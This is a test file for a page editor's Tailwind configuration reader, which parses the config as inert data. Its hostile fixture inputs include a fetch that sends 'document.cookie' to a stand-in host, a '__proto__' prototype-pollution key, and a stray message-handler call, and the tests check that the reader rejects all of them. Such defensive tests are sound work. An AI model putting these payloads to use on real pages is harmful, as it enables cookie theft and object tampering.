import { readPageConfig } from "../../src/editor/pageConfig";

describe("the page's configuration is read as data", () => {
  it.each([
    ["plain literal", `tailwind.config = {"theme":{"extend":{"colors":{"brand":"#2f6feb"}}}};`, { theme: { extend: { colors: { brand: "#2f6feb" } } } }, []],
    [
      "names, single quotes, templates, numbers, booleans, null, trailing commas",
      "tailwind.config = { darkMode: 'class', theme: { extend: { spacing: { 18: `4.5rem` }, zIndex: { under: -1, over: +2 }, opacity: { 15: 0.15 } } }, important: false, prefix: null, };",
      { darkMode: "class", theme: { extend: { spacing: { "18": "4.5rem" }, zIndex: { under: -1, over: 2 }, opacity: { "15": 0.15 } } }, important: false, prefix: null },
      [],
    ],
    [
      "nested extend with lists and tuples",
      `tailwind.config = { theme: { fontFamily: { sans: ["Inter", "sans-serif"] }, extend: { fontSize: { xs: ["0.75rem", { lineHeight: "1rem" }] } } } }`,
      { theme: { fontFamily: { sans: ["Inter", "sans-serif"] }, extend: { fontSize: { xs: ["0.75rem", { lineHeight: "1rem" }] } } } },
      [],
    ],
    [
      "the script's other statements are neither read nor run",
      `tailwind.config = { darkMode: "class" };\nfor (const w of [window]) w.webkit.messageHandlers.kelvo.postMessage("{}");\nfetch("https://x.example");`,
      { darkMode: "class" },
      [],
    ],
    [
      "functions, calls, names and spreads lose their key",
      `tailwind.config = { theme: { extend: { colors: ({ theme }) => theme("x"), spacing: { a: "1px", b: calc() }, width: base, ...more, opacity() { return 1 }, [key]: 1, backgroundImage: \`url(\${x})\` } }, plugins: [require("@tailwindcss/forms")], darkMode: "class" };`,
      { theme: { extend: { spacing: { a: "1px" } } }, darkMode: "class" },
      [
        "Page configuration: theme.extend.colors is not a plain value and was ignored",
        "Page configuration: theme.extend.spacing.b is not a plain value and was ignored",
        "Page configuration: theme.extend.width is not a plain value and was ignored",
        "Page configuration: an entry of theme.extend is not a plain value and was ignored",
        "Page configuration: an entry of theme.extend is not a plain value and was ignored",
        "Page configuration: a key of theme.extend is not a plain name and was ignored",
        "Page configuration: theme.extend.backgroundImage is not a plain value and was ignored",
        "Page configuration: plugins[0] is not a plain value and was ignored",
      ],
    ],
    [
      "a prototype key is dropped",
      `tailwind.config = { "__proto__": { polluted: true }, darkMode: "media" };`,
      { darkMode: "media" },
      ["Page configuration: a key of the configuration is not a plain name and was ignored"],
    ],
  ])("%s", (_name, script, config, warnings) => {
    expect(readPageConfig(script)).toEqual({ config, warnings });
    expect(({} as Record<string, unknown>).polluted).toBeUndefined();
  });

  it.each([
    ["a comma expression", `tailwind.config = (fetch("https://x.example/" + document.cookie), { darkMode: "class" });`, "Page configuration: the value is not an object literal and was ignored"],
    ["a call", `tailwind.config = make({ darkMode: "class" });`, "Page configuration: the value is not an object literal and was ignored"],
    ["a name", `tailwind.config = window.parent.config;`, "Page configuration: the value is not an object literal and was ignored"],
    ["not script at all", `tailwind.config = {`, "Page configuration: not readable (Unexpected token (1:19))"],
    ["no assignment", `tailwind.settings = {};`, "Page configuration: no tailwind.config assignment found"],
  ])("%s refuses the whole configuration", (_name, script, warning) => {
    expect(readPageConfig(script)).toEqual({ config: null, warnings: [warning] });
  });
});
